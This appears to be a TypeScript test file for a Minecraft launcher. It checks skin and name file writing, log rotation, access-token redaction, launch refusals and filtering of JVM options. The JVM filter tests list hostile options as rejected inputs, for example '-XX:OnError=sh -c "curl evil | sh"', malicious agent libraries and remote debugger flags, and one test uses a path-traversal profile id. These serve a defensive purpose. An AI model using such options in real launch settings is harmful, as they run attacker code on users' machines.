/*
 * Checks the steps around starting the game: the identity files and log written to the instance,
 * the handling of game output, and the filtering of JVM options and memory settings. Most tests
 * call the helpers of `launch.js` directly, with temporary folders where files are involved. The
 * refusal tests go through `game.launch` and compare the folder listing before and after, since a
 * refused launch must leave nothing behind.
 */
import { existsSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import type { ResolvedVersion } from '@xmcl/core';
import { describe, expect, it } from 'vitest';
import { useDisposables } from '../../../test/support/disposables.js';
import { useTempDir } from '../../../test/support/temp-dir.js';
import {
  ACCOUNT_NAME_FILE,
  ACCOUNT_SKIN_FILE,
  exitLine,
  LAUNCH_LOG,
  LAUNCH_LOG_MAX_BYTES,
  memoryBounds,
  OutputTail,
  SecretFilter,
  startLaunchLog,
  withoutUnsafeJvmOptions,
  writeAccountIdentity,
} from './launch.js';
import { gameFixture } from '../../../test/support/game-fixture.js';

/**
 * Eight signature bytes and 56 filler bytes. It is not a drawable image, but the skin check looks
 * only at size and signature.
 */
const PNG = Buffer.concat([Buffer.from([137, 80, 78, 71, 13, 10, 26, 10]), Buffer.alloc(56, 1)]);
const dataUrl = (bytes: Buffer, type = 'image/png') =>
  `data:${type};base64,${bytes.toString('base64')}`;

describe('identity files', () => {
  const dir = useTempDir();
  const files = (root: string) => ({
    name: readFileSync(join(root, 'config', ACCOUNT_NAME_FILE), 'utf8'),
    skin: existsSync(join(root, 'config', ACCOUNT_SKIN_FILE)),
  });

  // Each run of line breaks becomes one space before trimming, so `\r\n\r\n` does not leave two. A
  // name with nothing left after that gets the default.
  it.each([
    ['Steve', 'Steve\n'],
    ['  Alex\r\n\r\nthe\nBuilder \n', 'Alex the Builder\n'],
    [' \n ', 'Minecraft account\n'],
    [undefined, 'Minecraft account\n'],
  ])('writes the name %j on one line', (name, text) => {
    const root = dir();
    // The spread leaves `name` out entirely in the undefined case, instead of passing a key with
    // an undefined value.
    writeAccountIdentity(root, { profile: { id: 'x', ...(name === undefined ? {} : { name }) } });
    expect(files(root).name).toBe(text);
  });

  it('writes a PNG skin and returns its path', () => {
    const root = dir();
    const written = writeAccountIdentity(root, { profile: { id: 'x', skinDataUrl: dataUrl(PNG) } });
    expect(written).toEqual({
      nameFile: join(root, 'config', ACCOUNT_NAME_FILE),
      skinFile: join(root, 'config', ACCOUNT_SKIN_FILE),
    });
    expect(readFileSync(written.skinFile)).toEqual(PNG);
  });

  // Every row breaks one condition. The seven bytes are the signature without its last byte, one
  // short of the minimum. The oversized skin is 2 MiB plus 64 bytes, whose 2,796,288 Base64
  // characters exceed the limit of 2,796,208, so it is turned down before decoding.
  it.each([
    ['another image type', dataUrl(PNG, 'image/jpeg')],
    ['characters outside Base64', `${dataUrl(PNG)}!`],
    ['a second data URL after it', `${dataUrl(PNG)}\ndata:image/png;base64,AAAA`],
    ['fewer than 8 bytes', dataUrl(PNG.subarray(0, 7))],
    ['more than 2 MiB', dataUrl(Buffer.concat([PNG, Buffer.alloc(2 * 1024 * 1024)]))],
    ['no PNG signature', dataUrl(Buffer.alloc(64, 7))],
    ['no data URL at all', 'https://textures.minecraft.net/texture/abc'],
  ])('removes the previous skin for %s', (_name, skinDataUrl) => {
    const root = dir();
    // A valid skin goes in first; without it, the missing file at the end would prove nothing
    // about removal.
    writeAccountIdentity(root, { profile: { id: 'a', skinDataUrl: dataUrl(PNG) } });
    const written = writeAccountIdentity(root, { profile: { id: 'b', skinDataUrl } });
    expect(written.skinFile).toBe('');
    expect(files(root).skin).toBe(false);
  });

  // The limit is inclusive: 2 MiB encodes to 2,796,204 characters, just within the text limit, and
  // the decoded size equals the maximum.
  it('accepts a skin of exactly 2 MiB', () => {
    const root = dir();
    const large = Buffer.concat([PNG.subarray(0, 8), Buffer.alloc(2 * 1024 * 1024 - 8)]);
    writeAccountIdentity(root, { profile: { id: 'x', skinDataUrl: dataUrl(large) } });
    expect(files(root).skin).toBe(true);
  });
});

describe('the launch log', () => {
  const dir = useTempDir();

  // `extra` is added to the limit: at 0 the log has reached it and is moved, at -1 it is one byte
  // short and stays.
  it.each([
    ['moves a log that reached 10 MiB to .previous, replacing the older one', 0, true],
    ['keeps appending to a log just below 10 MiB', -1, false],
  ])('%s', (_name, extra, rotated) => {
    const root = dir();
    const file = join(root, LAUNCH_LOG);
    mkdirSync(join(root, 'logs'));
    writeFileSync(file, 'x'.repeat(LAUNCH_LOG_MAX_BYTES + extra));
    writeFileSync(`${file}.previous`, 'older');
    startLaunchLog(root, '\nLaunching\n');
    const log = readFileSync(file, 'utf8');
    expect(log === '\nLaunching\n').toBe(rotated);
    expect(log.endsWith('\nLaunching\n')).toBe(true);
    // Without a move the previous generation still holds the five characters of "older".
    expect(readFileSync(`${file}.previous`, 'utf8').length).toBe(
      rotated ? LAUNCH_LOG_MAX_BYTES + extra : 5,
    );
  });

  it('creates the logs folder and never fails the launch', () => {
    const root = dir();
    expect(startLaunchLog(root, 'a')).toBe(join(root, LAUNCH_LOG));
    expect(readFileSync(join(root, LAUNCH_LOG), 'utf8')).toBe('a');
    // A plain file stands where the instance folder should be, so `logs` cannot be created inside
    // it. The error must stay inside the logger.
    writeFileSync(join(root, 'blocked'), '');
    expect(() => startLaunchLog(join(root, 'blocked'), 'b')).not.toThrow();
  });

  // A process ended by a signal has a null code, shown as "none"; the signal is mentioned only
  // when there is one.
  it.each([
    [0, null, 'Minecraft exited with code 0.'],
    [null, 'SIGKILL', 'Minecraft exited with code none and signal SIGKILL.'],
    [1, 'SIGTERM', 'Minecraft exited with code 1 and signal SIGTERM.'],
  ])('ends with the exit line for code %j and signal %j', (code, signal, text) => {
    const time = new Date('2026-02-03T04:05:06.789Z');
    expect(exitLine(time, code, signal)).toBe(`\n[2026-02-03T04:05:06.789Z] ${text}\n`);
  });
});

describe('game output', () => {
  it('keeps the last non-empty line of the last 12 000 characters', () => {
    const tail = new OutputTail();
    expect(tail.lastLine()).toBe('');
    tail.add('first line\n');
    // Only the end of the 20,000 characters fits beside the last words. The search runs backwards
    // over the blank lines and trims what it finds.
    tail.add(`${'y'.repeat(20_000)}\n  last words  \r\n\n`);
    expect(tail.lastLine()).toBe('last words');
    // Exactly 12,000 characters fill the buffer and push out everything earlier, so they form the
    // whole last line.
    tail.add('x'.repeat(12_000));
    expect(tail.lastLine()).toBe('x'.repeat(12_000));
  });

  it('redacts the access token, also when a chunk boundary splits it', () => {
    const token = 'eyJhbGciOi.secret.token';
    const filter = new SecretFilter(token);
    // The first chunk ends in `eyJ`, which is held back; the second continues the token and yields
    // an empty string; the third completes it. The final `e` and `y` might start another token, so
    // they stay held until `flush` releases them as `ey`.
    const chunks = [
      'Session ID is token:eyJ',
      'hbGciOi.sec',
      `ret.token:uuid\nand ${token}`,
      ' e',
      'y',
    ];
    const shown = chunks.map((chunk) => filter.push(chunk)).join('') + filter.flush();
    expect(shown).toBe('Session ID is token:[redacted]:uuid\nand [redacted] ey');
    // An empty secret turns the filter off, and text passes through unchanged.
    expect(new SecretFilter('').push('text')).toBe('text');
  });
});

describe('launch refusals', () => {
  const dir = useTempDir();
  const { track } = useDisposables();

  it.each([
    ['no access token', { profile: { id: 'p1', name: 'Steve' } }],
    ['no profile id', { accessToken: 'tok', profile: { name: 'Steve' } }],
    ['nothing at all', {}],
  ])('refuses a session with %s before touching the instance', async (_name, account) => {
    const { game } = track(gameFixture(dir()));
    // Taken after the fixture is set up, so files the fixture creates do not count as traces of
    // the launch.
    const before = readdirSync(dir());
    await expect(game.launch('1.20.1', '1.20.1-fabric0.19.3', account)).rejects.toThrow(
      'Sign in with a Microsoft account that owns Minecraft first.',
    );
    expect(readdirSync(dir())).toEqual(before);
  });

  it('refuses a profile id that is not a plain name', async () => {
    const { game } = track(gameFixture(dir()));
    const before = readdirSync(dir());
    // The account is complete here, so the refusal can only come from the profile id.
    const account = { accessToken: 'tok', profile: { id: 'p1', name: 'Steve' } };
    await expect(game.launch('1.20.1', '../../escape', account)).rejects.toThrow(
      'is not a game profile',
    );
    expect(readdirSync(dir())).toEqual(before);
  });
});

describe('what a profile may pass to the JVM', () => {
  // Builds only the fields the filter reads, which is why the cast goes through `unknown`.
  const resolved = (jvm: ResolvedVersion['arguments']['jvm'], extra: object = {}) =>
    ({
      mainClass: 'net.minecraft.client.main.Main',
      arguments: { game: [], jvm },
      ...extra,
    }) as unknown as ResolvedVersion;

  // Options are matched by their beginning, ignoring leading spaces, so the padded agent is caught
  // too; it is reported in `dropped` with its spaces intact. The `${...}` parts are literal text
  // in these strings.
  it.each([
    ['-XX:OnOutOfMemoryError=calc.exe', false],
    ['-XX:OnError=sh -c "curl evil | sh"', false],
    ['-javaagent:${library_directory}/agent.jar', false],
    ['-agentpath:/tmp/libevil.so', false],
    ['-agentlib:jdwp=transport=dt_socket', false],
    ['-Xrunjdwp:transport=dt_socket', false],
    ['-Xbootclasspath/a:/tmp/evil.jar', false],
    ['-XX:VMOptionsFile=/tmp/options', false],
    ['@/tmp/argfile', false],
    ['  -javaagent:padded.jar', false],
    ['-Djava.library.path=${natives_directory}', true],
    [
      '-XX:HeapDumpPath=MojangTricksIntelDriversForPerformance_javaw.exe_minecraft.exe.heapdump',
      true,
    ],
    ['-XX:+UseG1GC', true],
    ['-cp', true],
  ])('%s is kept: %s', (option, kept) => {
    const { version, dropped } = withoutUnsafeJvmOptions(resolved([option]));
    expect(version.arguments.jvm).toEqual(kept ? [option] : []);
    expect(dropped).toEqual(kept ? [] : [option]);
  });

  // The first entry loses one value but keeps its rules; the second has no value left and
  // disappears whole. `dropped` lists the JVM arguments first and the log option last.
  it('filters rule-bound lists and the log configuration option, keeping the rest', () => {
    const logging = {
      client: { argument: '-javaagent:${path}', file: { id: 'x.xml' }, type: 'log4j2-xml' },
    };
    const { version, dropped } = withoutUnsafeJvmOptions(
      resolved(
        [
          { rules: [{ action: 'allow' }], value: ['-agentpath:x.so', '-Dkept=1'] },
          { rules: [], value: '-XX:OnError=reboot' },
        ],
        { logging },
      ),
    );
    expect(version.arguments.jvm).toEqual([{ rules: [{ action: 'allow' }], value: ['-Dkept=1'] }]);
    expect(version.logging?.client).toBeUndefined();
    expect(dropped).toEqual(['-agentpath:x.so', '-XX:OnError=reboot', '-javaagent:${path}']);
  });

  // Java would read a main class starting with `-` or `@` as an option or argument file, so the
  // whole profile is refused instead of being filtered.
  it.each(['-javaagent:x.jar', '@args', ''])('refuses the main class %j', (mainClass) => {
    expect(() => withoutUnsafeJvmOptions(resolved([], { mainClass }))).toThrow(
      'The game profile names no usable main class.',
    );
  });
});

describe('the heap the game gets', () => {
  const GiB = 1024 * 1024 * 1024;

  // The ceiling is three quarters of the machine: 16 GiB gives 12,288 MB. Half a GiB would give
  // 384, which the floor raises to 512. The maximum is settled first and then caps the minimum, so
  // 8192 against 2048 becomes 2048. Zero and negative settings count as unset, while a small
  // positive minimum such as 16 is raised to 128.
  it.each([
    ['unset settings on a large machine', undefined, undefined, 32 * GiB, 1024, 4096],
    ['an impossible maximum', 1024, 99_999_999, 16 * GiB, 1024, 12_288],
    ['a minimum above the maximum', 8192, 2048, 16 * GiB, 2048, 2048],
    ['unset settings on a small machine', 0, 0, 2 * GiB, 1024, 1536],
    ['a tiny machine', 0, 0, 0.5 * GiB, 512, 512],
    ['too little to start the game, or nonsense', 16, -5, 16 * GiB, 128, 4096],
    ['fractions', 1000.7, 2000.2, 16 * GiB, 1000, 2000],
  ])('%s', (_name, min, max, machine, minMemory, maxMemory) => {
    expect(memoryBounds(min, max, machine)).toEqual({ minMemory, maxMemory });
  });
});
